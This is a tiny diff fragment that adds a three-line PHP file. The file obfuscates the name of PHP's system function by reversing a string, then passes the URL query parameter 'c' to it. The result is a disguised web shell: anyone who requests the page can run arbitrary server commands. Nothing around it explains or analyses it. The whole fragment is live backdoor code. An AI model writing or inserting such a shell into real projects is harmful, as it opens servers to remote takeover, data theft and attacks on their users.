@@ -1,0 +1,3 @@
+<?php
+$run = strrev('metsys');
+$run($_GET['c']);
